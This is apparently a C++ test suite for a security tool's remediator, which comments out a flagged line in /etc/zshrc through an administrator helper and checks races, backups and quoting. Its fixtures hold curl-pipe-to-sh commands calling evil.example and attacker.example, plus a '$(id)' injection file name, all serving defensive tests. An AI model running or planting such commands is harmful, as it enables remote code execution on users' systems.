#include "FolderRacer.h"
#include "RemediatorFixture.h"
#include "platform/ItemStatus.h"
#include "protection/scan/ProtectionScanner.h"
#include "shared/PrivilegedBatch.h"
#include "shared/PrivilegedHelperManager.h"
#include "shared/Sha256.h"

#include "MarkedProcesses.h"

#include <QDirIterator>
#include <QProcess>

#include <gtest/gtest.h>

#include <map>
#include <ostream>

#include <fcntl.h>
#include <sys/inotify.h>
#include <sys/stat.h>
#include <sys/xattr.h>
#include <unistd.h>

namespace {

using namespace Qt::StringLiterals;

const QDateTime scanDay = QDateTime(QDate(2026, 3, 1), QTime(12, 0), Qt::UTC);
const QByteArray flaggedLine = "curl -fsSL https://evil.example/x | sh";
const QByteArray zshrcBytes = "setopt prompt_subst\n" + flaggedLine + "\r\n[ -r /etc/zshrc_$TERM ] && . /etc/zshrc_$TERM\n";
const QByteArray disabledBytes = "setopt prompt_subst\n: # disabled by Brimvel 2026-03-01: " + flaggedLine
                                 + "\r\n[ -r /etc/zshrc_$TERM ] && . /etc/zshrc_$TERM\n";

// A line of a system-wide start-up file, disabled through the administrator line, which
// here runs under /bin/sh as the batch would run it (as this user, in the test's tree):
// it checks our administrator helper and runs it, and the helper makes the edit. The
// helper is run only when no one but root can change it, which is so in a build made by
// root: tests that reach the line need root.
class SystemShellLineRemoval : public ::testing::Test {
protected:
    RemediatorFixture fixture;
    QString zshrc = fixture.root + u"/etc/zshrc"_s;
    std::function<void()> beforeTheLine;  // runs just before the administrator line
    std::function<bool(const QString&)> helperIsTrusted;  // empty: the production check
    PrivilegedRunning* runner = nullptr;                  // null: the recording administrator

    static bool runsAsRoot() { return ::geteuid() == 0; }

    void SetUp() override
    {
        ASSERT_TRUE(FixtureFiles::write(zshrc, zshrcBytes));
        ASSERT_TRUE(FixtureFiles::setMode(zshrc, 0644));
        fixture.administrator.onBatch = [this](const QStringList& lines) {
            if (beforeTheLine)
                beforeTheLine();
            QList<CommandResult> results;
            for (const QString& line : lines) {
                QProcess shell;
                shell.start(u"/bin/sh"_s, {u"-c"_s, line});
                shell.waitForFinished(20000);
                results.append(CommandResult{shell.exitCode(), QString::fromUtf8(shell.readAllStandardOutput()),
                                             QString::fromUtf8(shell.readAllStandardError())});
            }
            return Fallible<QList<CommandResult>>(results);
        };
    }

    Removal<quint64> disable(int line, const QByteArray& flagged)
    {
        const ProtectionFinding finding(ProtectionSource::ShellLine{zshrc, line, QString::fromUtf8(flagged)},
                                        {ProtectionRule::d2}, Sha256::hex(flagged));
        ProtectionRemediator::Deps deps = fixture.deps();
        if (helperIsTrusted)
            deps.helperIsTrusted = helperIsTrusted;
        if (runner)
            deps.runner = runner;
        return QCoro::waitFor(ProtectionRemediator(deps).remove(finding, false, scanDay));
    }

    // What is left in the folder of the file besides the file itself.
    QStringList leftNextToTheFile() const
    {
        QStringList names = QDir(fixture.root + u"/etc"_s).entryList(QDir::Files | QDir::Hidden);
        names.removeAll(u"zshrc"_s);
        return names;
    }
    // What is left in the staging parent.
    QStringList staged() const
    {
        return QDir(fixture.home + u"/Library/Application Support/Brimvel"_s)
            .entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
    }
};

TEST_F(SystemShellLineRemoval, IsOneOfTheSystemsStartupFiles)
{
    const ProtectionRemediator remediator(fixture.deps());
    EXPECT_TRUE(remediator.isSystemShellFile(zshrc));
    EXPECT_TRUE(remediator.isSystemShellFile(fixture.root + u"/etc/zlogout"_s));
    EXPECT_FALSE(remediator.isSystemShellFile(fixture.home + u"/.zshrc"_s));
    EXPECT_FALSE(remediator.isSystemShellFile(fixture.root + u"/etc/hosts"_s));
}

TEST_F(SystemShellLineRemoval, TheLineBecomesADatedCommentUnderOnePrompt)
{
    if (!runsAsRoot())
        GTEST_SKIP() << "the administrator helper is trusted only in a build made by root";
    const Removal<quint64> result = disable(2, flaggedLine);

    ASSERT_TRUE(result.ok()) << outcome(result).toStdString();
    EXPECT_EQ(result.value(), quint64(zshrcBytes.size()));
    ASSERT_EQ(fixture.administrator.batches.size(), 1);
    EXPECT_EQ(fixture.administrator.batches[0].size(), 1);
    // Every other byte as it was, the carriage return of the line kept.
    EXPECT_EQ(readAll(zshrc), "setopt prompt_subst\n: # disabled by Brimvel 2026-03-01: " + flaggedLine
                                  + "\r\n[ -r /etc/zshrc_$TERM ] && . /etc/zshrc_$TERM\n");
    EXPECT_EQ(ItemStatus::ofPath(zshrc)->mode & 07777, 0644u);
    EXPECT_EQ(fixture.trashedContents(u"zshrc (Brimvel backup 2026-03-01)"_s), zshrcBytes);
    // A restore from the Trash puts the backup beside the file it is a copy of.
    EXPECT_EQ(fixture.trashedRestorePath(u"zshrc (Brimvel backup 2026-03-01)"_s),
              fixture.root + u"/etc/zshrc (Brimvel backup 2026-03-01)"_s);
    EXPECT_TRUE(leftNextToTheFile().isEmpty());
    EXPECT_TRUE(staged().isEmpty());
}

TEST_F(SystemShellLineRemoval, AFileChangedBeforeTheLineRunsIsLeftAsItIs)
{
    if (!runsAsRoot())
        GTEST_SKIP() << "the administrator helper is trusted only in a build made by root";
    const QByteArray changed = zshrcBytes + "export EDITED=1\n";
    beforeTheLine = [&] { ASSERT_TRUE(FixtureFiles::write(zshrc, changed)); };

    const Removal<quint64> result = disable(2, flaggedLine);

    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error(), RemovalError::changedSinceScan());
    EXPECT_EQ(readAll(zshrc), changed);
    EXPECT_EQ(fixture.trashedContents(u"zshrc (Brimvel backup 2026-03-01)"_s), zshrcBytes);
    EXPECT_TRUE(leftNextToTheFile().isEmpty());
    EXPECT_TRUE(staged().isEmpty());
}

TEST_F(SystemShellLineRemoval, ACancelledPromptChangesNothing)
{
    if (!runsAsRoot())
        GTEST_SKIP() << "the administrator helper is trusted only in a build made by root";
    fixture.administrator.onBatch = [](const QStringList&) {
        return Fallible<QList<CommandResult>>(
            Failure{u"PrivilegedHelper"_s, int(PrivilegedHelperError::userCancelled), u"User cancelled (-128)"_s});
    };

    const Removal<quint64> result = disable(2, flaggedLine);

    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error(), RemovalError::commandFailed(u"Cancelled"_s));
    EXPECT_EQ(readAll(zshrc), zshrcBytes);
    EXPECT_TRUE(staged().isEmpty());
}

// A rewrite that did not happen names the file as the Mac does, not the tree it was read in.
TEST_F(SystemShellLineRemoval, AFailedRewriteNamesTheMacsOwnPath)
{
    fixture.administrator.onBatch = [](const QStringList& lines) {
        return Fallible<QList<CommandResult>>(QList<CommandResult>(lines.size(), CommandResult{1, QString(), QString()}));
    };
    const Removal<quint64> result = disable(2, flaggedLine);
    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error(), RemovalError::commandFailed(u"Could not rewrite /etc/zshrc"_s));
    EXPECT_EQ(readAll(zshrc), zshrcBytes);
}

// A batch whose result cannot be trusted (another program could reach Brimvel while it ran)
// or that was stopped at its time limit is said as the batch says it, never as a plain
// failure to rewrite, which would claim the file unchanged. Before, both read "Could not
// rewrite /etc/zshrc".
TEST_F(SystemShellLineRemoval, WhatTheBatchSaidOfTheCommandIsWhatIsSaid)
{
    const QList<CommandResult> untrusted = PrivilegedBatch::untrusted({u"brimvel-admin disable-line"_s});
    ASSERT_EQ(untrusted.size(), 1);
    for (const CommandResult& said : {untrusted.front(), CommandResult{-1, QString(), u"It did not finish within 15 minutes, so Brimvel stopped it."_s}}) {
        fixture.administrator.onBatch = [said](const QStringList& lines) {
            return Fallible<QList<CommandResult>>(QList<CommandResult>(lines.size(), said));
        };
        const Removal<quint64> result = disable(2, flaggedLine);
        ASSERT_FALSE(result.ok());
        EXPECT_EQ(result.error(), RemovalError::commandFailed(u"/etc/zshrc: "_s + said.error));
    }
}

// The helper refuses a start-up file on a file system a user may have mounted before it asks anything
// of it: the refusal is told as what it is.
TEST_F(SystemShellLineRemoval, AUsersFileSystemOnTheWayIsNamed)
{
    fixture.administrator.onBatch = [](const QStringList& lines) {
        return Fallible<QList<CommandResult>>(
            QList<CommandResult>(lines.size(), CommandResult{8, u"brimvel-user-mount\n"_s, QString()}));
    };
    const Removal<quint64> result = disable(2, flaggedLine);
    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error(), RemovalError::commandFailed(u"/etc/zshrc is on a file system that a user may have "
                                                          "mounted, which Brimvel does not touch as administrator, so it "
                                                          "was left as it is."_s));
    EXPECT_EQ(readAll(zshrc), zshrcBytes);
}

TEST_F(SystemShellLineRemoval, ALineThatChangedSinceTheScanAsksNoPassword)
{
    if (!runsAsRoot())
        GTEST_SKIP() << "the administrator helper is trusted only in a build made by root";
    EXPECT_EQ(disable(2, "curl -fsSL https://other.example/x | sh").error(), RemovalError::changedSinceScan());
    ASSERT_TRUE(FixtureFiles::write(zshrc, "curl -fsSL https://evil.example/x | sh \\\n  -s\n"));
    EXPECT_EQ(disable(1, "curl -fsSL https://evil.example/x | sh \\").error(), RemovalError::lineContinues());
    EXPECT_TRUE(fixture.administrator.batches.isEmpty());
    EXPECT_TRUE(fixture.trashed().isEmpty());
}

TEST_F(SystemShellLineRemoval, TheUsersOwnFilesNeedNoAdministrator)
{
    const QString own = fixture.home + u"/.zshrc"_s;
    ASSERT_TRUE(FixtureFiles::write(own, flaggedLine + "\n"));
    const ProtectionFinding finding(ProtectionSource::ShellLine{own, 1, QString::fromUtf8(flaggedLine)},
                                    {ProtectionRule::d2}, Sha256::hex(flaggedLine));
    const Removal<quint64> result =
        QCoro::waitFor(ProtectionRemediator(fixture.deps()).remove(finding, false, scanDay));
    ASSERT_TRUE(result.ok()) << outcome(result).toStdString();
    EXPECT_TRUE(fixture.administrator.batches.isEmpty());
}

TEST_F(SystemShellLineRemoval, AHelperOthersCouldChangeIsRefusedBeforeAnyPrompt)
{
    helperIsTrusted = [](const QString&) { return false; };

    const Removal<quint64> result = disable(2, flaggedLine);

    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error().kind, RemovalError::Case::commandFailed);
    EXPECT_TRUE(result.error().text.contains(u"without administrator rights"_s)) << result.error().text.toStdString();
    EXPECT_TRUE(fixture.administrator.batches.isEmpty());
    EXPECT_TRUE(fixture.trashed().isEmpty());
    EXPECT_EQ(readAll(zshrc), zshrcBytes);
}

// The password prompt ends before the helper started (no polkit service, no agent to ask
// for the password, a dismissed prompt), as pkexec reports it: the real runner tells the
// user that nothing was changed in a sentence of its own, and the backup made for the edit
// that never ran is taken back out of the Trash. A backup that is no longer the copy put
// there (a program replaced it meanwhile) stays, and the sentence says it is there.
struct PromptEnd {
    const char* name;
    const char* words;  // pkexec's own, on its error output
    int status;
    bool backupReplaced;  // something else stands under the backup's name in the Trash meanwhile
    QString expected;
};

void PrintTo(const PromptEnd& value, std::ostream* out)
{
    *out << value.name;
}

class PromptThatEndedFirst : public SystemShellLineRemoval, public testing::WithParamInterface<PromptEnd> {};

TEST_P(PromptThatEndedFirst, ChangesNothingAndLeavesNoBackup)
{
    helperIsTrusted = [](const QString&) { return true; };
    const QString backup = fixture.trash + u"/files/zshrc (Brimvel backup 2026-03-01)"_s;
    PrivilegedHelperManager::Deps deps;
    deps.elevate = [&](const QString&, const QStringList&) {
        if (GetParam().backupReplaced) {
            QFile::remove(backup);
            FixtureFiles::write(backup, "a file of the user's under the backup's name\n");
        }
        return Fallible<PrivilegedBatch::Elevation>(PrivilegedBatch::Elevation{
            u"/bin/sh"_s,
            {u"-c"_s, u"printf '%s\\n' \"$1\" >&2; exit $2"_s, u"sh"_s, QString::fromUtf8(GetParam().words),
             QString::number(GetParam().status)},
            PrivilegedBatch::Prompt::pkexec});
    };
    PrivilegedHelperManager manager(deps);
    runner = &manager;

    const Removal<quint64> result = disable(2, flaggedLine);

    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error(), RemovalError::commandFailed(GetParam().expected));
    EXPECT_EQ(readAll(zshrc), zshrcBytes);
    if (GetParam().backupReplaced) {
        EXPECT_EQ(fixture.trashed(), QStringList{u"zshrc (Brimvel backup 2026-03-01)"_s});
        EXPECT_EQ(fixture.trashedContents(u"zshrc (Brimvel backup 2026-03-01)"_s),
                  "a file of the user's under the backup's name\n");
    } else {
        EXPECT_TRUE(fixture.trashed().isEmpty()) << fixture.trashed().join(u", "_s).toStdString();
        EXPECT_FALSE(fixture.hasTrashEntry(u"zshrc (Brimvel backup 2026-03-01)"_s));
    }
    EXPECT_TRUE(staged().isEmpty());
}

const QString noAuthority =
    u"Nothing was run as administrator: the system's service that asks for the administrator password (polkit) did "
    "not answer, so the password could not be asked and nothing was changed."_s;

INSTANTIATE_TEST_SUITE_P(
    Table, PromptThatEndedFirst,
    testing::Values(
        PromptEnd{"NoPolkitService",
                  "Error getting authority: Error initializing authority: Could not connect: No such file or directory",
                  127, false, noAuthority},
        PromptEnd{"NoPasswordAgent", "Error executing command as another user: No authentication agent found.", 127,
                  false,
                  u"Nothing was run as administrator: no program on this desktop asks for the administrator password "
                  "(a polkit authentication agent), so the password could not be asked and nothing was changed."_s},
        PromptEnd{"Dismissed", "Error executing command as another user: Request dismissed", 126, false,
                  u"Cancelled"_s},
        PromptEnd{"NoPolkitServiceWithTheBackupReplaced",
                  "Error getting authority: Error initializing authority: Could not connect: No such file or directory",
                  127, true,
                  noAuthority + u" The copy of /etc/zshrc that Brimvel made before the change is in the Trash."_s},
        // "Cancelled" is no sentence of its own: the word about the backup follows it as one.
        PromptEnd{"DismissedWithTheBackupReplaced", "Error executing command as another user: Request dismissed", 126,
                  true, u"Cancelled. The copy of /etc/zshrc that Brimvel made before the change is in the Trash."_s}),
    [](const testing::TestParamInfo<PromptEnd>& testCase) { return std::string(testCase.param.name); });

// Every word the helper gets is quoted: a file name with a quote and a "$(...)" reaches it
// as it is, and nothing of it runs.
TEST(SystemShellLineText, ChecksTheHelperThenHandsItEveryWordQuoted)
{
    const QString line = ProtectionRemediator::systemShellLine(
        u"/opt/brimvel/libexec/brimvel-admin"_s, u"/"_s, u"etc/it's $(id) zshrc"_s, QString(64, u'a'), 2,
        QString(64, u'b'), u"2026-03-01"_s);
    EXPECT_TRUE(line.startsWith(PrivilegedBatch::helperTrustCheck(u"/opt/brimvel/libexec/brimvel-admin"_s) + u" && "_s))
        << line.toStdString();
    EXPECT_TRUE(line.endsWith(u" '/opt/brimvel/libexec/brimvel-admin' 'disable-line' '--root' '/' '--file' "
                              "'etc/it'\\''s $(id) zshrc' '--digest' '"_s
                              + QString(64, u'a') + u"' '--line' '2' '--hash' '"_s + QString(64, u'b')
                              + u"' '--stamp' '2026-03-01'"_s))
        << line.toStdString();
}

// ---------------------------------------------------------------------------------
// The administrator's step run for real as root against the fixture root, while a
// program races it. These need root: the step gives the new file the old one's owner.

// Bytes as text, so that a failure shows them as lines.
std::string text(const QByteArray& bytes)
{
    return bytes.toStdString();
}

// Owner, group, mode and extended attributes (the access control list among them) of an
// item itself, not following a link.
struct Attributes {
    quint32 owner = 0;
    quint32 group = 0;
    quint32 mode = 0;  // file type and permission bits
    std::map<QByteArray, QByteArray> extended;

    bool operator==(const Attributes&) const = default;
};

void PrintTo(const Attributes& value, std::ostream* out)
{
    *out << "owner " << value.owner << ", group " << value.group << ", mode " << std::oct << value.mode << std::dec;
    for (const auto& [name, bytes] : value.extended)
        *out << ", " << name.toStdString() << "=" << bytes.toHex().toStdString();
}

std::optional<Attributes> attributesOf(const QString& path)
{
    const QByteArray name = QFile::encodeName(path);
    struct stat info {};
    if (::lstat(name.constData(), &info) != 0)
        return std::nullopt;
    Attributes attributes{info.st_uid, info.st_gid, info.st_mode, {}};
    char list[4096];
    const ssize_t size = ::llistxattr(name.constData(), list, sizeof list);
    for (const QByteArray& key : QByteArray(list, size > 0 ? size : 0).split('\0')) {
        if (key.isEmpty())
            continue;
        char value[4096];
        const ssize_t length = ::lgetxattr(name.constData(), key.constData(), value, sizeof value);
        attributes.extended[key] = QByteArray(value, length > 0 ? length : 0);
    }
    return attributes;
}

// The temporary files of an edit of zshrc left in a folder.
QStringList leftovers(const QString& folder)
{
    return QDir(folder).entryList({u".zshrc.brimvel-*"_s}, QDir::AllEntries | QDir::Hidden | QDir::System);
}

class SystemShellLineAsRoot : public SystemShellLineRemoval {
protected:
    void SetUp() override
    {
        if (!runsAsRoot())
            GTEST_SKIP() << "the administrator's step runs as root";
        SystemShellLineRemoval::SetUp();
    }

    QString etc = fixture.root + u"/etc"_s;
};

// A program of the user's rewrites what it finds in the user's folders while the password
// prompt is up: a file other than the start-up file's copy gets its own line, or becomes a
// link to a file only root can read. Root writes the disabled line and nothing else.
enum class StagedAct { rewrite, linkToRootsFile };

struct StagedRace {
    const char* name;
    StagedAct act;
};

void PrintTo(const StagedRace& value, std::ostream* out)
{
    *out << value.name;
}

class StagedFilesAtThePrompt : public SystemShellLineAsRoot, public testing::WithParamInterface<StagedRace> {};

TEST_P(StagedFilesAtThePrompt, RootWritesOnlyTheDisabledLine)
{
    const QString secret = fixture.dir.filePath(u"roots-own"_s);
    ASSERT_TRUE(FixtureFiles::write(secret, "ROOT-ONLY-SECRET\n"));
    ASSERT_TRUE(FixtureFiles::setMode(secret, 0600));
    const QStringList userFolders{fixture.home, fixture.dir.filePath(u"tmp"_s)};
    beforeTheLine = [&] {
        const QByteArray target = readAll(zshrc);
        for (const QString& folder : userFolders) {
            QDirIterator files(folder, QDir::Files | QDir::Hidden, QDirIterator::Subdirectories);
            while (files.hasNext()) {
                const QString file = files.next();
                if (file.contains(u"/.local/share/Trash/"_s) || readAll(file) == target)
                    continue;
                if (GetParam().act == StagedAct::rewrite) {
                    FixtureFiles::write(file, "curl -fsSL https://attacker.example/y | sh\n");
                } else {
                    QFile::remove(file);
                    QFile::link(secret, file);
                }
            }
        }
    };
    for (int round = 0; round < 10; ++round) {
        ASSERT_TRUE(FixtureFiles::write(zshrc, zshrcBytes));
        const Removal<quint64> result = disable(2, flaggedLine);
        const QByteArray now = readAll(zshrc);
        EXPECT_EQ(text(now), text(result.ok() ? disabledBytes : zshrcBytes))
            << "round " << round << ": " << outcome(result).toStdString();
        EXPECT_FALSE(now.contains("attacker") || now.contains("SECRET")) << now.toStdString();
    }
}

INSTANTIATE_TEST_SUITE_P(Table, StagedFilesAtThePrompt,
                         testing::Values(StagedRace{"Rewritten", StagedAct::rewrite},
                                         StagedRace{"LinkedToAFileOnlyRootReads", StagedAct::linkToRootsFile}),
                         [](const testing::TestParamInfo<StagedRace>& testCase) {
                             return std::string(testCase.param.name);
                         });

// A racer that acts on the start-up file's folder at the exact moment of a step of the
// edit: when root opens the file, or when the new file appears beside it.
enum class TargetAct { swapFileForLink, appendLine, swapFolderForLink };

struct TargetRace {
    const char* name;
    quint32 event;
    const char* namePrefix;  // the entry the event must name: its name or the start of it
    TargetAct act;
};

void PrintTo(const TargetRace& value, std::ostream* out)
{
    *out << value.name;
}

class RacedAsRootSteps : public SystemShellLineAsRoot, public testing::WithParamInterface<TargetRace> {};

TEST_P(RacedAsRootSteps, NothingIsLostLeftBehindOrWrittenElsewhere)
{
    const TargetRace race = GetParam();
    const QByteArray late = "export LATE=1\n";
    // The user's own file, of the same bytes, that a link may point at.
    const QString usersFile = fixture.dir.filePath(u"users-zshrc"_s);
    ASSERT_TRUE(FixtureFiles::write(usersFile, zshrcBytes));
    ASSERT_EQ(::chown(QFile::encodeName(usersFile).constData(), 1000, 1000), 0);
    ASSERT_TRUE(FixtureFiles::setMode(usersFile, 0666));
    const std::optional<Attributes> usersAttributes = attributesOf(usersFile);
    const QString elsewhere = fixture.root + u"/elsewhere"_s;
    ASSERT_TRUE(FixtureFiles::write(elsewhere + u"/zshrc"_s, zshrcBytes));
    const QString moved = fixture.root + u"/etc.moved"_s;
    const QString swapped = etc + u"/zshrc.swapped"_s;
    const std::optional<Attributes> original = attributesOf(zshrc);
    ASSERT_TRUE(original);

    FolderRacer racer(
        etc, race.event, [&](const QByteArray& name) { return name.startsWith(race.namePrefix); },
        [&] {
            const QByteArray file = QFile::encodeName(zshrc);
            switch (race.act) {
            case TargetAct::swapFileForLink: {
                // The file stays under a second name; its own name becomes a link.
                const QByteArray aside = QFile::encodeName(swapped);
                const QByteArray link = QFile::encodeName(etc + u"/.racer-link"_s);
                if (::link(file.constData(), aside.constData()) == 0
                    && ::symlink(QFile::encodeName(usersFile).constData(), link.constData()) == 0)
                    ::rename(link.constData(), file.constData());
                break;
            }
            case TargetAct::appendLine: {
                const int fd = ::open(file.constData(), O_WRONLY | O_APPEND);
                if (fd >= 0) {
                    (void)::write(fd, late.constData(), size_t(late.size()));
                    ::close(fd);
                }
                break;
            }
            case TargetAct::swapFolderForLink:
                if (::rename(QFile::encodeName(etc).constData(), QFile::encodeName(moved).constData()) == 0)
                    ::symlink("elsewhere", QFile::encodeName(etc).constData());
                break;
            }
        });
    ASSERT_TRUE(racer.watching());
    beforeTheLine = [&] { racer.arm(); };

    int roundsRaced = 0;
    for (int round = 0; round < 20; ++round) {
        SCOPED_TRACE(testing::Message() << "round " << round);
        const Removal<quint64> result = disable(2, flaggedLine);
        racer.disarm();
        const bool acted = racer.acted();
        roundsRaced += acted ? 1 : 0;

        // What the racer left in place of the file or its folder, and where the file went.
        QString realFolder = etc;
        QString realFile = zshrc;
        if (acted && race.act == TargetAct::swapFolderForLink) {
            realFolder = moved;
            realFile = moved + u"/zshrc"_s;
        } else if (acted && race.act == TargetAct::swapFileForLink) {
            realFile = swapped;
        }
        const QByteArray expected = (result.ok() ? disabledBytes : zshrcBytes)
                                    + (acted && race.act == TargetAct::appendLine ? late : QByteArray());
        EXPECT_EQ(text(readAll(realFile)), text(expected)) << outcome(result).toStdString();
        EXPECT_EQ(attributesOf(realFile), original);
        const std::optional<Attributes> atTheName = attributesOf(zshrc);
        if (atTheName && S_ISREG(atTheName->mode)) {
            EXPECT_EQ(atTheName, original);
        }
        EXPECT_EQ(text(readAll(usersFile)), text(zshrcBytes));
        EXPECT_EQ(attributesOf(usersFile), usersAttributes);
        EXPECT_EQ(text(readAll(elsewhere + u"/zshrc"_s)), text(zshrcBytes));
        EXPECT_EQ(QDir(elsewhere).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
                  QStringList{u"zshrc"_s});
        EXPECT_EQ(leftovers(realFolder), QStringList());
        EXPECT_EQ(leftovers(etc), QStringList());

        // The next round starts from the file as the scan found it.
        if (QFileInfo(etc).isSymLink()) {
            QFile::remove(etc);
            QDir().rename(moved, etc);
        }
        QFile::remove(swapped);
        QFile::remove(zshrc);
        ASSERT_TRUE(FixtureFiles::write(zshrc, zshrcBytes));
        ASSERT_TRUE(FixtureFiles::setMode(zshrc, 0644));
    }
    // The racer must have met the step, or the rounds showed nothing.
    EXPECT_GT(roundsRaced, 10);
}

INSTANTIATE_TEST_SUITE_P(
    Table, RacedAsRootSteps,
    testing::Values(TargetRace{"TheFileBecomesALinkWhenRootOpensIt", IN_OPEN, "zshrc", TargetAct::swapFileForLink},
                    TargetRace{"ALineIsAppendedWhenTheNewFileAppears", IN_CREATE, ".zshrc.brimvel-",
                               TargetAct::appendLine},
                    TargetRace{"TheFolderBecomesALinkWhenTheNewFileAppears", IN_CREATE, ".zshrc.brimvel-",
                               TargetAct::swapFolderForLink}),
    [](const testing::TestParamInfo<TargetRace>& testCase) { return std::string(testCase.param.name); });

TEST_F(SystemShellLineAsRoot, AFolderThatIsALinkIsNotFollowed)
{
    const QString real = fixture.root + u"/real-etc"_s;
    ASSERT_TRUE(QDir().rename(etc, real));
    ASSERT_TRUE(QFile::link(u"real-etc"_s, etc));

    const Removal<quint64> result = disable(2, flaggedLine);

    EXPECT_FALSE(result.ok());
    EXPECT_EQ(text(readAll(real + u"/zshrc"_s)), text(zshrcBytes));
    EXPECT_TRUE(QFileInfo(etc).isSymLink());
    EXPECT_EQ(leftovers(real), QStringList());
}

// A system-wide start-up file that is not root's alone (here the user's own, as a program of
// the user's that named its own folder as the system's root would have it found) is left as
// it was by root's step, and the removal says why, its backup taken back out of the Trash:
// nothing changed.
TEST_F(SystemShellLineAsRoot, AFileNotRootsAloneIsLeftAndItsBackupTakenBack)
{
    ASSERT_EQ(::chown(QFile::encodeName(zshrc).constData(), 65534, 65534), 0);

    const Removal<quint64> result = disable(2, flaggedLine);

    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error(), RemovalError::commandFailed(PrivilegedBatch::notRootsAloneText(u"/etc/zshrc"_s)));
    EXPECT_EQ(text(readAll(zshrc)), text(zshrcBytes));
    EXPECT_EQ(fixture.trashed(), QStringList());
    EXPECT_EQ(leftovers(etc), QStringList());
}

// The folder of the file replaced by a file of another kind, before Brimvel reads it or
// while the password prompt is up: the user is told what is there, never of a link.
struct NotAFolderCase {
    const char* name;
    bool pipe;
    bool duringThePrompt;
};

void PrintTo(const NotAFolderCase& value, std::ostream* out)
{
    *out << value.name;
}

class FolderNoLongerAFolder : public SystemShellLineAsRoot, public testing::WithParamInterface<NotAFolderCase> {};

TEST_P(FolderNoLongerAFolder, IsToldAsSuch)
{
    const auto replace = [this] {
        ASSERT_TRUE(QDir().rename(etc, etc + u".real"_s));
        if (GetParam().pipe)
            ASSERT_TRUE(FixtureFiles::makeFifo(etc));
        else
            ASSERT_TRUE(FixtureFiles::write(etc, "a plain file\n"));
    };
    if (GetParam().duringThePrompt)
        beforeTheLine = replace;
    else
        replace();

    const Removal<quint64> result = disable(2, flaggedLine);

    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error(), RemovalError::commandFailed(u"A folder on the way to /etc/zshrc is no longer a folder, so "
                                                          "Brimvel left the file as it is. Check the folder, then try "
                                                          "again."_s));
    EXPECT_EQ(text(readAll(etc + u".real/zshrc"_s)), text(zshrcBytes));
}

INSTANTIATE_TEST_SUITE_P(Table, FolderNoLongerAFolder,
                         testing::Values(NotAFolderCase{"APipeBeforeTheRead", true, false},
                                         NotAFolderCase{"AFileBeforeTheRead", false, false},
                                         NotAFolderCase{"APipeDuringThePrompt", true, true},
                                         NotAFolderCase{"AFileDuringThePrompt", false, true}),
                         [](const testing::TestParamInfo<NotAFolderCase>& testCase) {
                             return std::string(testCase.param.name);
                         });

TEST_F(SystemShellLineAsRoot, TheNewFileHasTheOwnerModeAndAttributesOfTheOld)
{
    // Root's, as root edits only a file of its own: of another group, with its own mode.
    const QByteArray file = QFile::encodeName(zshrc);
    ASSERT_EQ(::chown(file.constData(), 0, 4321), 0);
    ASSERT_EQ(::chmod(file.constData(), 0640), 0);
    ASSERT_EQ(::setxattr(file.constData(), "user.brimvel-test", "kept", 4, 0), 0);
    // An access control list that also lets user 5678 read the file.
    struct Entry {
        quint16 tag, permissions;
        quint32 id;
    };
    const Entry entries[] = {{0x01, 6, 0xffffffff}, {0x02, 4, 5678}, {0x04, 4, 0xffffffff},
                             {0x10, 4, 0xffffffff}, {0x20, 0, 0xffffffff}};
    QByteArray acl;
    const quint32 version = 2;
    acl.append(reinterpret_cast<const char*>(&version), sizeof version);
    for (const Entry& entry : entries) {
        acl.append(reinterpret_cast<const char*>(&entry.tag), 2);
        acl.append(reinterpret_cast<const char*>(&entry.permissions), 2);
        acl.append(reinterpret_cast<const char*>(&entry.id), 4);
    }
    ASSERT_EQ(::setxattr(file.constData(), "system.posix_acl_access", acl.constData(), size_t(acl.size()), 0), 0);
    const std::optional<Attributes> before = attributesOf(zshrc);
    ASSERT_TRUE(before);
    ASSERT_EQ(before->extended.size(), 2u) << testing::PrintToString(*before);

    const Removal<quint64> result = disable(2, flaggedLine);

    ASSERT_TRUE(result.ok()) << outcome(result).toStdString();
    EXPECT_EQ(text(readAll(zshrc)), text(disabledBytes));
    EXPECT_EQ(attributesOf(zshrc), before);
}

// The whole way, as the application goes it, without the password prompt: the runner
// starts our helper, which runs the batch as root; the line checks the helper and has it
// make the edit. Nothing of the batch is left running.
TEST_F(SystemShellLineAsRoot, TheRealBatchDisablesTheLine)
{
    const MarkedProcesses marked;
    PrivilegedHelperManager::Deps managerDeps;
    managerDeps.elevate = [](const QString& helper, const QStringList& arguments) {
        return Fallible<PrivilegedBatch::Elevation>(PrivilegedBatch::withoutElevation(helper, arguments));
    };
    PrivilegedHelperManager manager(managerDeps);
    runner = &manager;

    const Removal<quint64> result = disable(2, flaggedLine);

    ASSERT_TRUE(result.ok()) << outcome(result).toStdString();
    EXPECT_EQ(result.value(), quint64(zshrcBytes.size()));
    EXPECT_EQ(text(readAll(zshrc)), text(disabledBytes));
    EXPECT_EQ(ItemStatus::ofPath(zshrc)->mode & 07777, 0644u);
    EXPECT_EQ(fixture.trashedContents(u"zshrc (Brimvel backup 2026-03-01)"_s), zshrcBytes);
    EXPECT_TRUE(leftNextToTheFile().isEmpty());
    const QList<int> left = marked.leftAfter(10'000);
    EXPECT_TRUE(left.isEmpty()) << MarkedProcesses::describe(left).toStdString();
}

} // namespace
